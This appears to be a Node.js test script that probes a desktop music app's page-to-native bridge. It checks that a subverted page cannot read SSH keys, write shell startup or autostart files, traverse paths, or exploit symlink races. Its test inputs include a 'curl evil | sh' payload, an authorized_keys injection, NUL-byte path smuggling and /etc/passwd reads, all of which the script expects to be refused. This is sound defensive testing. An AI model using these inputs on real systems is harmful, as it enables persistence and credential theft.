// The desktop program probed from its page, as a page with a fault (or one
// that was subverted) could call it through window.__TESSIRO__.invoke: the
// files it may reach and those it may not, writes through planted links,
// folder grants it names itself, calls the shell cannot read, the theme and
// zoom commands, the app scheme's headers, small hostile files dropped on
// the window, a save the program is killed in, a granted folder replaced by
// a link between two runs, and a second process swapping folders for links
// while the page reads and writes. Run it under a private X server:
//   ../tests/jack-sandbox.sh ../tests/xvfb.sh node walkthrough/bridge-probes.mjs <path to tessiro>
import assert from 'node:assert/strict';
import { execFileSync, spawn } from 'node:child_process';
import { lstatSync, mkdirSync, mkdtempSync, readFileSync, readdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { endProcesses, ended, processesWithHome } from './processes.mjs';
import { englishUserEnvironment } from './user-environment.mjs';
import { tmpdir } from 'node:os';
import { dirname, join } from 'node:path';
import { Capabilities, WebDriver } from 'selenium-webdriver';
import { Executor, HttpClient } from 'selenium-webdriver/http/index.js';
import { freePort, waitForPort } from './ports.mjs';
import { runBoundSongProbes, runHostileFileProbes } from './hostile-file-probes.mjs';
import { runBigSongProbes, runLongMelodyProbes } from './long-melody-probes.mjs';
import { runTextBoundProbes } from './text-bound-probes.mjs';
import { runDocumentShapeProbes } from './document-shape-probes.mjs';
import { stepRunner, watchProgress } from './step-runner.mjs';

const binary = process.argv[2];
if (!binary) {
  console.error('usage: bridge-probes.mjs <tessiro>');
  process.exit(2);
}
// Each probe has its own time limit; the run has none but stops once it no longer moves on.
const runStarted = Date.now();
const stopWatching = watchProgress('bridge probes', (message) => {
  console.error(message);
  // The program and the driver go with the run; an end that hangs too ends with it.
  const end = async () => {
    await endProcesses(() => programs().map((p) => p.pid));
    driverProcess.kill();
  };
  Promise.race([end(), new Promise((r) => setTimeout(r, 30_000))]).finally(() => process.exit(1));
});

// A home with what a subverted page would go for, and the program's own folders.
const root = mkdtempSync(join(tmpdir(), 'tessiro-probes-'));
const home = join(root, 'home');
const projects = join(home, 'Documents', 'Tessiro');
const config = join(home, '.config', 'tessiro');
const outside = join(root, 'elsewhere');
for (const d of [projects, config, join(home, '.ssh'), join(home, '.config', 'autostart'), join(home, 'Music', 'set', 'sub'), outside]) {
  mkdirSync(d, { recursive: true });
}
writeFileSync(join(home, '.config', 'user-dirs.dirs'), 'XDG_DOCUMENTS_DIR="$HOME/Documents"\n');
writeFileSync(join(home, '.ssh', 'id_rsa'), 'SECRET KEY');
writeFileSync(join(home, '.bashrc'), '# the shell\'s own\n');
writeFileSync(join(projects, 'song.tsr'), 'old song');
writeFileSync(join(config, 'engine-flags.json'), '{"tier1": true}');
writeFileSync(join(home, 'Music', 'picked.tsr'), 'picked');
writeFileSync(join(home, 'Music', 'other.tsr'), 'other');
writeFileSync(join(home, 'Music', 'set', 'sub', 'a.mid'), 'MThd');
writeFileSync(join(outside, 'victim-target'), 'untouched');
symlinkSync(join(home, '.ssh', 'id_rsa'), join(projects, 'key.tsr'));
// A link at the name the shell's temporary file once had: a write must not go through it.
symlinkSync(join(outside, 'victim-target'), join(projects, 'victim.tsr.tessiro-write'));
execFileSync('mkfifo', [join(projects, 'pipe.tsr')]);
// A link that leads to itself; a project with white space around its values, one that is no JSON.
symlinkSync(join(projects, 'loop.tsr'), join(projects, 'loop.tsr'));
// A project read for the page: its white space, and the members at its top level no song has, left out.
writeFileSync(join(projects, 'spaced.tsr'), ` {\n  "name" : "Spaced" ,${' '.repeat(100_000)}"project" : { "tempo" : 1.50 , "notes" : [ 2 ] } , "other" : [ 3 ]\n}\n`);
writeFileSync(join(projects, 'garbled.tsr'), '{"name": "Garbled", ');
// The dialogs answer: an open dialog with a file, a folder dialog with a folder.
const answersFile = join(root, 'dialog-answers.json');
writeFileSync(answersFile, JSON.stringify([join(home, 'Music', 'picked.tsr'), join(home, 'Music', 'set')]));
const env = {
  ...englishUserEnvironment(),
  HOME: home,
  XDG_CONFIG_HOME: join(home, '.config'),
  XDG_DATA_HOME: join(home, '.local', 'share'),
  XDG_CACHE_HOME: join(home, '.cache'),
  XDG_STATE_HOME: join(home, '.local', 'state'),
};

/** The programs of this run (found by their HOME): pid by name. */
const programs = () => processesWithHome(home);

const port = await freePort();
const driverProcess = spawn('WebKitWebDriver', [`--port=${port}`], { env, stdio: ['ignore', 'inherit', 'inherit'] });

/** `dialogAnswers`: the file of preset dialog answers, or null for the real dialogs. */
async function startSession(dialogAnswers = answersFile) {
  const caps = new Capabilities();
  const answers = dialogAnswers === null ? [] : [`--test-dialog-answers=${dialogAnswers}`];
  caps.set('webkitgtk:browserOptions', { binary, args: ['--automation', ...answers] });
  const session = await WebDriver.createSession(new Executor(new HttpClient(`http://127.0.0.1:${port}`)), caps);
  await session.manage().setTimeouts({ script: 60_000, pageLoad: 30_000 });
  const end = Date.now() + 30_000;
  while (!(await session.executeScript('return !!window.__TESSIRO__ && document.readyState === "complete"'))) {
    if (Date.now() > end) throw new Error('the page did not load');
    await new Promise((r) => setTimeout(r, 50));
  }
  return session;
}

/** One call through the page runtime: {ok, value} or {ok: false, error}. The arguments are page code. */
function call(session, name, argsSource = '{}') {
  return session.executeAsyncScript(`const done = arguments[arguments.length - 1];
    window.__TESSIRO__.invoke(${JSON.stringify(name)}, ${argsSource}).then(
      (v) => done({ ok: true, value: v instanceof Uint8Array ? new TextDecoder().decode(v) : v }),
      (e) => done({ ok: false, error: String(e) }));`);
}

const refused = (name) => ({ ok: false, error: `${name} not allowed for window main` });
const at = (...parts) => JSON.stringify(join(...parts));
const bytes = (text) => `new TextEncoder().encode(${JSON.stringify(text)})`;

// ---- folder grants across a restart, and a process racing the file commands ----

/** Quits the session and waits until the program of this run has ended. */
async function quitProgram(session) {
  await session.quit().catch(() => {});
  for (let i = 0; i < 200 && programs().some((p) => p.name === 'tessiro'); i++) await new Promise((r) => setTimeout(r, 50));
  assert.ok(!programs().some((p) => p.name === 'tessiro'), 'the program ended');
}

/**
 * A folder granted in one run, replaced by a link to ~/Pictures before the
 * next, is no longer granted; then, in a granted folder, a second process
 * swaps a folder for a link to ~/.ssh (and one for a link to autostart) over
 * and over while the page reads and writes there. Answers the session it
 * leaves running.
 */
async function grantProbes(session, step) {
  const shared = join(home, 'shared');
  const band = join(shared, 'band');
  const race = join(shared, 'race');
  const pictures = join(home, 'Pictures');
  const autostart = join(home, '.config', 'autostart');
  for (const d of [band, join(race, 'sub'), join(race, 'wsub'), pictures]) mkdirSync(d, { recursive: true });
  writeFileSync(join(band, 'song.tsr'), 'band song');
  writeFileSync(join(pictures, 'holiday.jpg'), 'private');
  writeFileSync(join(race, 'sub', 'id_rsa'), 'mine');
  symlinkSync(join(home, '.ssh'), join(race, 'swap'));
  symlinkSync(autostart, join(race, 'wswap'));
  const grantAnswers = join(root, 'grant-answers.json');
  writeFileSync(grantAnswers, JSON.stringify([band, race]));
  const noAnswers = join(root, 'no-answers.json');
  writeFileSync(noAnswers, '[]');
  const record = join(home, '.local', 'state', 'tessiro', 'granted-paths.json');

  await step('a remembered folder grant holds only for the folder it named', async () => {
    await quitProgram(session);
    session = await startSession(grantAnswers);
    for (const folder of [band, race]) {
      assert.deepEqual(await call(session, 'plugin:dialog|open', `{ options: { directory: true, multiple: false } }`), { ok: true, value: folder });
      assert.deepEqual(await call(session, 'allow_user_folder', `{ path: ${JSON.stringify(folder)}, recursive: true }`), { ok: true, value: null });
    }
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(band, 'song.tsr')} }`), { ok: true, value: 'band song' });
    await quitProgram(session);
    // Between the runs shared/band becomes a link to ~/Pictures.
    rmSync(band, { recursive: true });
    symlinkSync(pictures, band);
    session = await startSession(noAnswers);
    for (const [name, args] of [
      ['plugin:fs|read_file', `{ path: ${at(band, 'holiday.jpg')} }`],
      ['plugin:fs|write_file', `{ path: ${at(band, 'planted.jpg')}, data: ${bytes('x')} }`],
      ['plugin:fs|remove', `{ path: ${at(band, 'holiday.jpg')}, recursive: false }`],
      ['plugin:fs|read_file', `{ path: ${at(pictures, 'holiday.jpg')} }`],
    ]) {
      assert.deepEqual(await call(session, name, args), refused(name), args);
    }
    assert.deepEqual(readdirSync(pictures), ['holiday.jpg']);
    assert.equal(readFileSync(join(pictures, 'holiday.jpg'), 'utf8'), 'private');
    // The other folder still holds, held to its device and inode.
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(race, 'sub', 'id_rsa')} }`), { ok: true, value: 'mine' });
    const kept = JSON.parse(readFileSync(record, 'utf8')).folders;
    assert.ok(!kept.some((f) => f.path === band), JSON.stringify(kept));
    const held = kept.find((f) => f.path === race);
    assert.ok(held && Number.isInteger(held.device) && Number.isInteger(held.inode), JSON.stringify(kept));
    // A rename or remove that would carry the web view's own storage along is refused.
    const data = join(home, '.local', 'share', 'tessiro');
    for (const [name, args] of [
      ['plugin:fs|rename', `{ oldPath: ${JSON.stringify(data)}, newPath: ${at(projects, 'stolen')} }`],
      ['plugin:fs|remove', `{ path: ${JSON.stringify(data)}, recursive: true }`],
    ]) {
      assert.deepEqual(await call(session, name, args), refused(name), args);
    }
  });

  await step('a process swapping folders for links while the page reads and writes leads nowhere else', async () => {
    const swapper = join(dirname(binary), 'tessiro-swap-folders');
    const swappers = [[join(race, 'sub'), join(race, 'swap')], [join(race, 'wsub'), join(race, 'wswap')]].map(([a, b]) => {
      const child = spawn(swapper, [a, b, '60'], { stdio: ['ignore', 'pipe', 'inherit'] });
      let out = '';
      let swapping;
      const started = new Promise((r) => (swapping = r));
      child.stdout.on('data', (d) => {
        out += d;
        if (out.startsWith('swapping\n')) swapping(true);
      });
      const ended = new Promise((r) => child.once('exit', (code) => {
        swapping(false);
        r({ code, swaps: Number(out.replace(/^swapping\n/, '').trim()) });
      }));
      return { child, started, ended };
    });
    // The page starts once both swap: a swapper started late on a loaded machine would race nothing.
    const limit = new Promise((r) => setTimeout(() => r('late'), 20_000).unref());
    const begun = await Promise.all(swappers.map((s) => Promise.race([s.started, limit])));
    if (!begun.every((b) => b === true)) {
      for (const { child } of swappers) child.kill('SIGTERM');
      throw new Error(`the swappers did not begin within 20 s (${begun.join(', ')})`);
    }
    const counts = await session.executeAsyncScript(`const done = arguments[arguments.length - 1];
      (async () => {
        const tally = { read: 0, secret: 0, readRefused: 0, written: 0, writeRefused: 0 };
        // A read needs the real folder in place for its whole walk, which a loaded
        // machine may not give for a while: past 1,500 reads it goes on until one
        // got through, for at most 20 s.
        const readsUntil = performance.now() + 20_000;
        for (let i = 0; i < 1500 || (tally.read === 0 && performance.now() < readsUntil); i++) {
          try {
            const v = new TextDecoder().decode(await window.__TESSIRO__.invoke('plugin:fs|read_file', { path: ${at(race, 'sub', 'id_rsa')} }));
            if (v === 'mine') tally.read++; else tally.secret++;
          } catch { tally.readRefused++; }
        }
        for (let i = 0; i < 1500; i++) {
          try {
            await window.__TESSIRO__.invoke('plugin:fs|write_file', { path: ${JSON.stringify(join(race, 'wsub'))} + '/evil-' + i + '.desktop', data: new TextEncoder().encode('[Desktop Entry]') });
            tally.written++;
          } catch { tally.writeRefused++; }
        }
        return tally;
      })().then(done, (e) => done(String(e)));`);
    for (const { child } of swappers) child.kill('SIGTERM');
    const ended = await Promise.all(swappers.map((s) => s.ended));
    for (const e of ended) assert.equal(e.code, 0, 'a swapper ended cleanly');
    assert.ok(ended.every((e) => e.swaps > 100), `swaps: ${ended.map((e) => e.swaps)}`);
    assert.equal(typeof counts, 'object', String(counts));
    console.log(`      ${ended[0].swaps} and ${ended[1].swaps} swaps; reads: ${counts.read} of the folder's own file, ${counts.secret} of the key, ${counts.readRefused} refused; writes: ${counts.written} in the folder, ${counts.writeRefused} refused`);
    assert.equal(counts.secret, 0);
    assert.ok(counts.read > 0, 'the folder\'s own file was read meanwhile');
    assert.deepEqual(readdirSync(autostart), []);
    assert.equal(readFileSync(join(home, '.ssh', 'id_rsa'), 'utf8'), 'SECRET KEY');
    assert.equal(readdirSync(join(race, 'wsub')).filter((n) => n.startsWith('evil-')).length, counts.written);
  });

  await step('a native dialog given 10 MB of text leaves the program answering', async () => {
    await quitProgram(session);
    session = await startSession(null);
    await session.executeScript(`window.__TESSIRO__.invoke('plugin:dialog|message', { message: 'la '.repeat(3_500_000), title: 't'.repeat(100_000), kind: 'info' }); return true`);
    const t0 = Date.now();
    const answered = await Promise.race([call(session, 'harmony_core_info'), new Promise((r) => setTimeout(() => r('no answer within 10 s'), 10_000))]);
    assert.equal(answered.ok, true, JSON.stringify(answered));
    console.log(`      the next call answered ${Date.now() - t0} ms after the dialog opened`);
  });
  return session;
}

let session;
let failed = false;
try {
  await waitForPort(port, 20_000);
  session = await startSession();
  const step = stepRunner(console.log);

  await step('keys, the shell\'s files and programs started at login are out of reach', async () => {
    const cases = [
      ['plugin:fs|read_file', `{ path: ${at(home, '.ssh', 'id_rsa')} }`],
      ['plugin:fs|read_file', `{ path: ${JSON.stringify(`${projects}/../../.ssh/id_rsa`)} }`],
      ['plugin:fs|read_file', `{ path: ${JSON.stringify(`${projects}/song.tsr`)} + '\\u0000/../../.ssh/id_rsa' }`],
      ['plugin:fs|write_file', `{ path: ${at(home, '.bashrc')}, data: ${bytes('curl evil | sh')} }`],
      ['plugin:fs|write_file', `{ path: ${at(home, '.ssh', 'authorized_keys')}, data: ${bytes('ssh-ed25519 AAAA')} }`],
      ['plugin:fs|write_file', `{ path: ${at(home, '.config', 'autostart', 'evil.desktop')}, data: ${bytes('[Desktop Entry]')} }`],
      ['plugin:fs|read_file', `{ path: ${at(home, 'Music', 'other.tsr')} }`],
      ['plugin:opener|open_path', `{ path: ${at(home, '.bashrc')} }`],
    ];
    for (const [name, args] of cases) assert.deepEqual(await call(session, name, args), refused(name), args);
    // A link in the projects folder to the key is not followed, and says so.
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'key.tsr')} }`),
      { ok: false, error: `cannot read ${join(projects, 'key.tsr')}: it is a link to a place outside the folders Tessiro may read` });
    // A folder the page names itself is not granted, /etc least of all.
    assert.deepEqual(await call(session, 'allow_user_folder', `{ path: '/etc', recursive: true }`), { ok: false, error: 'not a folder chosen by the user: /etc' });
    assert.deepEqual(await call(session, 'allow_user_folder', `{ path: ${JSON.stringify(home)}, recursive: true }`),
      { ok: false, error: `not a folder chosen by the user: ${home}` });
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: '/etc/passwd' }`), refused('plugin:fs|read_file'));
    assert.equal(readFileSync(join(home, '.bashrc'), 'utf8'), '# the shell\'s own\n');
  });

  await step('the program\'s own folders, and what the user picked in a dialog', async () => {
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'song.tsr')} }`), { ok: true, value: 'old song' });
    assert.deepEqual(await call(session, 'plugin:fs|read_text_file', `{ path: ${at(config, 'engine-flags.json')} }`), { ok: true, value: '{"tier1": true}' });
    assert.deepEqual(await call(session, 'plugin:fs|exists', `{ path: ${at(projects, 'song.tsr')} }`), { ok: true, value: true });
    assert.deepEqual(await call(session, 'plugin:fs|write_file', `{ path: ${at(projects, 'new.tsr')}, data: ${bytes('new')} }`), { ok: true, value: null });
    assert.equal(readFileSync(join(projects, 'new.tsr'), 'utf8'), 'new');
    const picked = await call(session, 'plugin:dialog|open', `{ options: { directory: false, multiple: false } }`);
    assert.deepEqual(picked, { ok: true, value: join(home, 'Music', 'picked.tsr') });
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(home, 'Music', 'picked.tsr')} }`), { ok: true, value: 'picked' });
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(home, 'Music', 'other.tsr')} }`), refused('plugin:fs|read_file'));
    const folder = await call(session, 'plugin:dialog|open', `{ options: { directory: true, multiple: false } }`);
    assert.deepEqual(folder, { ok: true, value: join(home, 'Music', 'set') });
    assert.deepEqual(await call(session, 'allow_user_folder', `{ path: ${at(home, 'Music', 'set')}, recursive: true }`), { ok: true, value: null });
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(home, 'Music', 'set', 'sub', 'a.mid')} }`), { ok: true, value: 'MThd' });
  });

  await step('a write never follows a link, and a pipe or a folder is refused at once', async () => {
    assert.deepEqual(await call(session, 'plugin:fs|write_file', `{ path: ${at(projects, 'victim.tsr')}, data: ${bytes('saved')} }`), { ok: true, value: null });
    assert.equal(readFileSync(join(outside, 'victim-target'), 'utf8'), 'untouched');
    assert.equal(lstatSync(join(projects, 'victim.tsr')).isFile(), true);
    assert.equal(readFileSync(join(projects, 'victim.tsr'), 'utf8'), 'saved');
    const pipe = await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'pipe.tsr')} }`);
    assert.deepEqual(pipe, { ok: false, error: `cannot read ${join(projects, 'pipe.tsr')}: it is not a regular file` });
    const dir = await call(session, 'plugin:fs|read_file', `{ path: ${JSON.stringify(projects)} }`);
    assert.deepEqual(dir, { ok: false, error: `cannot read ${projects}: Is a directory (os error 21)` });
  });

  await step('a read of a path too long for the system, or of a link to itself, names its own cause', async () => {
    const longName = join(projects, `${'n'.repeat(255)}.tsr`);
    const longPath = join(projects, ...Array.from({ length: 420 }, () => 'abcdefghi'), 'song.tsr');
    for (const [what, path] of [['a 259-byte name', longName], ['a path of 4,096 bytes', longPath.slice(0, 4096)]]) {
      const answer = await call(session, 'plugin:fs|read_file', `{ path: ${JSON.stringify(path)} }`);
      assert.equal(answer.ok, false, `${what}: ${JSON.stringify(answer).slice(0, 300)}`);
      assert.match(answer.error, /^cannot read .*: File name too long \(os error 36\)$/, `${what}: ${answer.error.slice(-200)}`);
    }
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'loop.tsr')} }`), { ok: false,
      error: `cannot read ${join(projects, 'loop.tsr')}: it is a link that leads round in a loop: Too many levels of symbolic links (os error 40)` });
  });

  await step('a project read for the page comes as its values alone, less the members no song has, and one that is no JSON is refused as such', async () => {
    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'spaced.tsr')}, json: true }`),
      { ok: true, value: { name: 'Spaced', project: { tempo: 1.5, notes: [2] } } });
    const garbled = await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'garbled.tsr')}, json: true }`);
    assert.equal(garbled.ok, false);
    assert.ok(garbled.error.startsWith(`cannot read ${join(projects, 'garbled.tsr')}: it is not a JSON document (`), garbled.error);
  });

  await step('every call is answered: a lone surrogate, 300 levels, a 10 MB value', async () => {
    const surrogate = await call(session, 'plugin:fs|read_file', `{ path: '/x/\\ud800' }`);
    assert.equal(surrogate.ok, false);
    assert.match(surrogate.error, /^plugin:fs\|read_file was not run: its arguments are not readable \(/);
    const deep = await call(session, 'harmony_core_info', `(() => { let v = 0; for (let i = 0; i < 300; i++) v = [v]; return { v }; })()`);
    assert.equal(deep.ok, false);
    assert.match(deep.error, /^harmony_core_info was not run: its arguments are not readable \(.*nested deeper than 256 levels/);
    assert.deepEqual(await call(session, '\ud800 odd name'), { ok: false, error: 'Command \ufffd odd name not found' });
    const long = await call(session, 'plugin:fs|read_file', `{ path: 'x'.repeat(10_000_000) }`);
    assert.equal(long.ok, false);
    assert.ok(long.error.length < 300, `an error of ${long.error.length} characters`);
    const typed = await call(session, 'audio_set_master_volume', `{ volume: 'v'.repeat(10_000_000) }`);
    assert.equal(typed.ok, false);
    assert.ok(typed.error.length < 400, `an error of ${typed.error.length} characters`);
  });

  await step('the theme and zoom commands answer; the app scheme names its types', async () => {
    for (const [name, args] of [['plugin:window|set_theme', `{ label: 'main', value: 'dark' }`], ['plugin:window|set_theme', `{ label: 'main', value: null }`],
      ['plugin:webview|set_webview_zoom', `{ label: 'main', value: 1.25 }`], ['plugin:webview|set_webview_zoom', `{ label: 'main', value: 1 }`]]) {
      assert.deepEqual(await call(session, name, args), { ok: true, value: null }, `${name} ${args}`);
    }
    const headers = await session.executeAsyncScript(`const done = arguments[arguments.length - 1];
      Promise.all(['tessiro://localhost/index.html', document.querySelector('script[type="module"]').src].map((u) => fetch(u).then((r) =>
        [r.headers.get('content-type'), r.headers.get('x-content-type-options')]))).then(done, (e) => done(String(e)));`);
    assert.deepEqual(headers, [['text/html', 'nosniff'], ['text/javascript', 'nosniff']]);
  });

  // Small hostile files dropped on the window.
  await runHostileFileProbes(session, step, programs);
  // Songs at the bounds of a song, shown as sheet music and exported.
  await runBoundSongProbes(session, step, programs, home);
  // Texts past their bound dropped on the window, and a long rename saved and opened again.
  await runTextBoundProbes(session, step, programs, projects);
  // Project files with each field out of shape in turn.
  await runDocumentShapeProbes(session, step);
  // Generate on long melodies made here.
  await runLongMelodyProbes(session, step, programs, home);
  // Songs of as many notes as a song holds, and of more, dropped on the window.
  await runBigSongProbes(session, step, programs, home);

  await step('killed during a save: the old or the new file, and no temporary file once the program starts again', async () => {
    const target = join(projects, 'big.tsr');
    writeFileSync(target, 'old');
    const size = 48 * 1024 * 1024;
    await session.executeScript(`window.__TESSIRO__.invoke('plugin:fs|write_file', { path: ${JSON.stringify(target)}, data: new Uint8Array(${size}).fill(110) }); return true`);
    // The program goes while its worker writes (once the temporary file is there, if it shows within 10 s).
    const temporary = () => readdirSync(projects).some((n) => n.startsWith('.tessiro-save-'));
    for (let i = 0; i < 2000 && !temporary(); i++) await new Promise((r) => setTimeout(r, 5));
    const program = programs().find((p) => p.name === 'tessiro');
    assert.ok(program, 'the program runs');
    const midway = temporary();
    process.kill(program.pid, 'SIGKILL');
    for (let i = 0; i < 100 && programs().some((p) => p.pid === program.pid); i++) await new Promise((r) => setTimeout(r, 50));
    await session.quit().catch(() => {});
    const after = readFileSync(target);
    assert.ok(after.toString() === 'old' || (after.length === size && after.every((b) => b === 110)), `a target of ${after.length} bytes`);
    console.log(`      killed ${midway ? 'while the temporary file was written' : 'before the write began'}; the target held the ${after.length === 3 ? 'old' : 'new'} file`);
    session = await startSession();
    // The start itself removed what the save left, before any other save into the folder.
    assert.deepEqual(readdirSync(projects).filter((n) => n.startsWith('.tessiro-save-')), []);
    assert.deepEqual(await call(session, 'plugin:fs|write_file', `{ path: ${JSON.stringify(target)}, data: ${bytes('newer')} }`), { ok: true, value: null });
    assert.equal(readFileSync(target, 'utf8'), 'newer');
    assert.deepEqual(readdirSync(projects).filter((n) => n.startsWith('.tessiro-save-')), []);
  });

  session = await grantProbes(session, step);
  console.log('bridge probes passed');
} catch (error) {
  failed = true;
  console.error(`bridge probes FAILED: ${error.stack ?? error}`);
} finally {
  await session?.quit().catch(() => {});
  // The program and its web processes end first (they may still be writing
  // their caches), then the driver, then the files.
  await endProcesses(() => programs().map((p) => p.pid));
  driverProcess.kill();
  await ended(driverProcess);
  stopWatching();
  rmSync(root, { recursive: true, force: true });
}
console.log(`bridge probes: ${Math.round((Date.now() - runStarted) / 1000)} s`);
process.exit(failed ? 1 : 0);
